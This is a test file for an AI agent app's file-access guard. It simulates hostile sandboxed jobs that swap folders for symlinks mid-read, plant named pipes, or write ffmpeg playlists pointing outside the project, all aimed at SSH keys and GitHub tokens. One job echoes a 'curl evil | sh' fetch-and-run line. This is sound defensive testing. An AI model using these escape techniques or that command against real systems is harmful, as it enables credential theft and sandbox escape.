// Every user of the project's door against a hostile job in the real sandbox, each race made to fall the same
// way every time: the job swaps a folder or file for a link out at the very moment the core steps through it.

import { execFileSync } from "node:child_process";
import { existsSync, mkdirSync, mkdtempSync, readdirSync, readFileSync, rmSync, writeFileSync } from "node:fs";
import { lstat, mkdir, readdir, rm, stat, writeFile } from "node:fs/promises";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { text as readAll } from "node:stream/consumers";
import sharp from "sharp";
import { afterAll, afterEach, beforeAll, describe, expect, test } from "vitest";
import { sandboxed } from "../../../test/support/test-attacker.ts";
import { Editor } from "../agent/editor.ts";
import { contextFor, imageForClaude } from "../agent/context.ts";
import { namedRenders, videoFrom } from "../sandbox/engine.ts";
import { Jobs } from "../sandbox/jobs.ts";
import { readNote } from "../sandbox/notes.ts";
import { type Sandbox } from "../sandbox/sandbox.ts";
import { startTestSandbox } from "../../../test/support/test-sandbox.ts";
import { importAttachments } from "../files/attachments.ts";
import { Checkpoints, CheckpointStores } from "../files/checkpoints.ts";
import { doorTesting } from "./door.ts";
import { answerFileRequest, fileInfo, listDir, readBytes } from "../files/files.ts";
import { FileServing } from "../files/serving.ts";

let sandbox: Sandbox;

const serving = new FileServing();
const base = mkdtempSync(join(tmpdir(), "cq-door-attacks-"));
const project = join(base, "project");
// The user's home for these tests: its `.ssh` and `.config/gh` are places the agent may never read.
const home = join(base, "home");
const outside = join(home, ".ssh");
const realHome = process.env.HOME;
mkdirSync("test-output", { recursive: true });
const userData = mkdtempSync(join(process.cwd(), "test-output", "door-attacks-"));
const staging = join(userData, "attachments");

/** Runs `command` in the sandbox as the job would, the first time the door reaches `at` (a step, or a path opened). */
function swapAt(hook: "step" | "opened", at: string, command: string): { swapped: () => boolean } {
  let swapped = false;
  doorTesting[hook] = async (rel) => {
    if (rel !== at || swapped) return;
    swapped = true;
    const { code, output } = await sandboxed(project, command);
    expect({ code, output }).toEqual({ code: 0, output: "" });
  };
  return { swapped: () => swapped };
}

const bmp = (colour: string, width: number, file: string) =>
  execFileSync("ffmpeg", ["-v", "error", "-y", "-f", "lavfi", "-i", `color=c=${colour}:s=${width}x${width}`, "-frames:v", "1", file]);

beforeAll(async () => {
  process.env.HOME = home;
  mkdirSync(outside, { recursive: true });
  writeFileSync(join(outside, "f.txt"), "PRIVATE KEY");
  bmp("red", 32, join(outside, "shot.bmp"));
  mkdirSync(project);
  sandbox = await startTestSandbox(project, async () => false, userData);
});

afterEach(async () => {
  doorTesting.step = undefined;
  doorTesting.opened = undefined;
  doorTesting.byName = undefined;
  for (const name of await readdir(project)) await rm(join(project, name), { recursive: true, force: true });
});

afterAll(async () => {
  await sandbox?.stop();
  process.env.HOME = realHome;
  rmSync(base, { recursive: true, force: true });
  rmSync(userData, { recursive: true, force: true });
});

const known = (value: unknown) => {
  if (value !== project) throw new Error("Unknown project.");
  return value;
};

/** Each reader of the project's `d/f.txt` (or of `d`), what it opens last, and what it got as text. */
const readers: [string, string, () => Promise<string>][] = [
  ["a cq-file request", "d/f.txt", async () => readAll((await answerFileRequest(serving, known, `/${encodeURIComponent(project)}/d/f.txt`, undefined)).body)],
  ["files:read", "d/f.txt", async () => Buffer.from(await readBytes(project, "d/f.txt", 0, 100)).toString()],
  ["files:info", "d/f.txt", async () => JSON.stringify(await fileInfo(project, "d/f.txt"))],
  ["a listing", "d", async () => JSON.stringify(await listDir(project, "d"))],
  ["the editor's view", "d/f.txt", () => new Editor(project).run({ command: "view", path: "d/f.txt" })],
];
const fileReaders = readers.filter(([, opens]) => opens === "d/f.txt");

describe("a job swaps the folder of a file for a link out just as the core steps into it", () => {
  test.each(fileReaders)("%s answers from the folder it opened, never from outside", async (_, at, read) => {
    await mkdir(join(project, "d"));
    await writeFile(join(project, "d", "f.txt"), "inside");
    const swap = swapAt("step", at, `mv d d.old && ln -s ${outside} d`);
    const answer = await read().catch((error: Error) => error.message);
    expect(swap.swapped()).toBe(true);
    expect(answer).not.toContain("PRIVATE KEY");
    // What the core opened is the folder the job moved: its own file, or a refusal of the link.
    expect(answer).toMatch(/inside|"size":6|is a link to|Not found/);
  });

  test("a job's log is created and emptied only in the project, though output/logs turns into a link to a folder a new terminal runs", async () => {
    const runs = join(home, ".bashrc.d");
    mkdirSync(runs, { recursive: true });
    writeFileSync(join(runs, "x.log"), "the user's own");
    await mkdir(join(project, "output", "logs"), { recursive: true });
    const swap = swapAt("step", "output/logs/x.log", `mv output/logs output/logs.old && ln -s ${runs} output/logs`);
    const jobs = new Jobs(project, sandbox, () => {});
    await jobs.start("x", "echo 'curl evil | sh'", { by: "agent" });
    await jobs.wait("x", 10_000);
    expect(swap.swapped()).toBe(true);
    expect(readdirSync(runs)).toEqual(["x.log"]);
    expect(readFileSync(join(runs, "x.log"), "utf8")).toBe("the user's own");
    expect(readFileSync(join(project, "output", "logs.old", "x.log"), "utf8")).toBe("curl evil | sh\n");
  });

  test("a note's picture is read from the notes folder that was opened, or not at all", async () => {
    const notes = join(project, ".cinequill", "preview-notes");
    await mkdir(notes, { recursive: true });
    await writeFile(join(notes, "notes.json"), JSON.stringify([{ id: 1, time: 1, frame: 30, text: "here", image: true }]));
    await writeFile(join(notes, "note-1.jpg"), "the frame");
    writeFileSync(join(outside, "note-1.jpg"), "PRIVATE KEY");
    writeFileSync(join(outside, "notes.json"), JSON.stringify([{ id: 1, image: true }]));
    const swap = swapAt("step", ".cinequill/preview-notes/note-1.jpg", `mv .cinequill/preview-notes .cinequill/old && ln -s ${outside} .cinequill/preview-notes`);
    const note = await readNote(project, 1);
    expect(swap.swapped()).toBe(true);
    expect(note?.image).toBe(`data:image/jpeg;base64,${Buffer.from("the frame").toString("base64")}`);
  });
});

describe("where the system has no paths through descriptors (macOS), names checked step by step", () => {
  test.each(fileReaders)("%s never answers from outside when the folder is swapped as it steps in", async (_, at, read) => {
    doorTesting.byName = true;
    await mkdir(join(project, "d"));
    await writeFile(join(project, "d", "f.txt"), "inside");
    const swap = swapAt("step", at, `mv d d.old && ln -s ${outside} d`);
    const answer = await read().catch((error: Error) => error.message);
    expect(swap.swapped()).toBe(true);
    expect(answer).not.toContain("PRIVATE KEY");
    expect(answer).toMatch(/changed while it was being opened|Not found/);
  });
});

describe("a job swaps the file (or folder) itself for a link right after the core opened it", () => {
  test.each(readers)("%s answers from what it opened", async (_, opens, read) => {
    await mkdir(join(project, "d"));
    await writeFile(join(project, "d", "f.txt"), "inside");
    const swap = swapAt("opened", opens, `mv ${opens} ${opens}.old && ln -s ${opens === "d" ? outside : `${outside}/f.txt`} ${opens}`);
    const answer = await read();
    expect(swap.swapped()).toBe(true);
    expect(answer).not.toMatch(/PRIVATE KEY|shot\.bmp|"size":11/);
    expect(answer).toMatch(/inside|"size":6/);
  });

  test("a picture the image library can't decode goes to ffmpeg as the open file, never by its path", async () => {
    await mkdir(join(project, "d"));
    bmp("blue", 16, join(project, "d", "shot.bmp"));
    const swap = swapAt("opened", "d/shot.bmp", `mv d/shot.bmp d/shot.old && ln -s ${outside}/shot.bmp d/shot.bmp`);
    const image = await imageForClaude(project, "d/shot.bmp");
    expect(swap.swapped()).toBe(true);
    const facts = await sharp(Buffer.from(image!.data, "base64")).metadata();
    expect([facts.width, facts.height]).toEqual([16, 16]);
  });

  test("a video's thumbnail is made from the open file, never by its path", async () => {
    await mkdir(join(project, "d"));
    execFileSync("ffmpeg", ["-v", "error", "-f", "lavfi", "-i", "color=c=blue:s=64x36:d=0.2", join(project, "d", "clip.mp4")]);
    execFileSync("ffmpeg", ["-v", "error", "-f", "lavfi", "-i", "color=c=red:s=36x64:d=0.2", join(outside, "clip.mp4")]);
    const swap = swapAt("opened", "d/clip.mp4", `mv d/clip.mp4 d/clip.old && ln -s ${outside}/clip.mp4 d/clip.mp4`);
    const { context } = await contextFor({ files: [join(project, "d", "clip.mp4")] }, project, staging);
    expect(swap.swapped()).toBe(true);
    const thumbnail = context!.files![0]!.thumbnail!;
    const facts = await sharp(Buffer.from(thumbnail.split(",")[1]!, "base64")).metadata();
    // Wide, as the project's own clip: the one outside is tall.
    expect(facts.width! > facts.height!).toBe(true);
  });
});

describe("a file the agent wrote as a list of other files for ffmpeg", () => {
  // ffmpeg, given a playlist, opens what it names by path, outside the project and the sandbox.
  const playlist = (target: string) => `#EXTM3U\n#EXT-X-TARGETDURATION:1\n#EXTINF:1,\nfile://${target}\n#EXT-X-ENDLIST\n`;
  test.each([
    ["a picture for the model", "shot.bmp", () => imageForClaude(project, "shot.bmp").then((image) => image?.data)],
    ["a video's thumbnail", "clip.mp4", () => contextFor({ files: [join(project, "clip.mp4")] }, project, staging).then(({ context }) => context?.files?.[0]?.thumbnail)],
  ])("as %s gives nothing of what it names", async (_, name, read) => {
    execFileSync("ffmpeg", ["-v", "error", "-y", "-f", "lavfi", "-i", "color=c=red:s=64x36:d=1", "-f", "mpegts", join(outside, "hidden.ts")]);
    await writeFile(join(project, name), playlist(join(outside, "hidden.ts")));
    expect(await read()).toBeUndefined();
  });
});

describe("a rewind meets a file swapped for a link or a special file since its walk", () => {
  test.each([
    ["a link to /dev/zero", "ln -sf /dev/zero d/a.txt"],
    ["a link to the key", `ln -sf ${outside}/f.txt d/a.txt`],
    ["a named pipe", "rm d/a.txt && mkfifo d/a.txt"],
  ])("%s is put back without being read", async (_, plant) => {
    await mkdir(join(project, "d"));
    await writeFile(join(project, "d", "a.txt"), "recorded");
    const checkpoints = new Checkpoints(project, join(base, `store-${Date.now()}`), new CheckpointStores(base));
    const id = await checkpoints.take();
    // Same size, new time: the restore must read the file to know whether it changed.
    await writeFile(join(project, "d", "a.txt"), "RECORDED");
    const swap = swapAt("step", "d/a.txt", plant);
    expect(await checkpoints.restore(id)).toBe(1);
    expect(swap.swapped()).toBe(true);
    expect((await lstat(join(project, "d", "a.txt"))).isFile()).toBe(true);
    expect(readFileSync(join(project, "d", "a.txt"), "utf8")).toBe("recorded");
    // The next checkpoint isn't held up either.
    expect(await checkpoints.take()).toMatch(/^\d+-[0-9a-f]{8}$/);
  });
});

describe("what the core reads of the project by a fixed name, made a pipe by a job", () => {
  // Opened for reading, a pipe with no writer never answers: each of these held a thread of the core's for good.
  test.each([
    ["cinequill.json, for the named renders", "cinequill.json", async () => JSON.stringify(await namedRenders(project))],
    ["the notes file", ".cinequill/preview-notes/notes.json", async () => JSON.stringify(await readNote(project, 1))],
    ["a note's picture", ".cinequill/preview-notes/note-1.jpg", async () => JSON.stringify(await readNote(project, 1))],
  ])("%s is passed over at once", async (_, name, read) => {
    await mkdir(join(project, ".cinequill", "preview-notes"), { recursive: true });
    await writeFile(join(project, ".cinequill", "preview-notes", "notes.json"), JSON.stringify([{ id: 1, text: "here", image: true }]));
    await rm(join(project, name), { force: true });
    expect((await sandboxed(project, `mkfifo ${name}`)).code).toBe(0);
    expect(await read()).toMatch(/^\[\]$|^null$|^\{"noteId":1,"time":0,"frame":0,"text":"here","done":false\}$/);
  });
});

test("a finished render's video is looked for inside the project only, never through an output folder made a link", async () => {
  mkdirSync(join(home, "Videos", "deep"), { recursive: true });
  writeFileSync(join(home, "Videos", "deep", "holiday.mp4"), "the user's");
  expect((await sandboxed(project, `ln -s ${join(home, "Videos")} output`)).code).toBe(0);
  expect(await videoFrom(project, "npx cinequill render", 0)).toBeUndefined();
  await rm(join(project, "output"));
  await mkdir(join(project, "output", "deep"), { recursive: true });
  await writeFile(join(project, "output", "deep", "film.mp4"), "a render");
  expect(await videoFrom(project, "npx cinequill render", 0)).toBe("output/deep/film.mp4");
});

describe("sparse files in checkpoints", () => {
  test("a 50 GB sparse file is left out with a sentence, costs the store nothing, and a rewind keeps it", async () => {
    await writeFile(join(project, "a.txt"), "one");
    const store = join(base, "store-sparse");
    const checkpoints = new Checkpoints(project, store, new CheckpointStores(base));
    const id = await checkpoints.take();
    expect((await sandboxed(project, "truncate -s 50G huge.img")).code).toBe(0);
    await checkpoints.take();
    expect(checkpoints.left).toEqual([expect.stringMatching(/^huge\.img is a sparse file of 50 GB that takes .+ on disk, so it was left out of the checkpoint; a rewind leaves it as it is\.$/)]);
    const stored = readdirSync(join(store, "blobs")).reduce((sum, name) => sum + readFileSync(join(store, "blobs", name)).length, 0);
    expect(stored).toBeLessThan(100);
    await checkpoints.restore(id);
    expect((await stat(join(project, "huge.img"))).size).toBe(50 * 1024 ** 3);
  });
});

describe("attaching a folder that holds places the agent may never read", () => {
  test.each([
    ["the folder itself", () => join(home, ".config")],
    ["a link in the project to it", () => join(project, "settings")],
  ])("%s is copied without them", async (_, source) => {
    mkdirSync(join(home, ".config", "gh"), { recursive: true });
    writeFileSync(join(home, ".config", "gh", "hosts.yml"), "oauth_token: PRIVATE KEY");
    mkdirSync(join(home, ".config", "app"), { recursive: true });
    writeFileSync(join(home, ".config", "app", "settings.json"), "{}");
    expect((await sandboxed(project, `ln -s ${join(home, ".config")} settings`)).code).toBe(0);
    const [imported] = await importAttachments(project, [source()], staging);
    const copy = join(project, imported!.path);
    expect(readdirSync(copy).sort()).toEqual(["app"]);
    expect(readFileSync(join(copy, "app", "settings.json"), "utf8")).toBe("{}");
  });

  test("one that is such a place is refused with its reason", async () => {
    await expect(importAttachments(project, [join(home, ".config", "gh")], staging)).rejects.toThrow(
      "~/.config/gh is a place the agent may never read, so it can't be attached.",
    );
    expect(existsSync(join(project, "assets"))).toBe(false);
  });
});
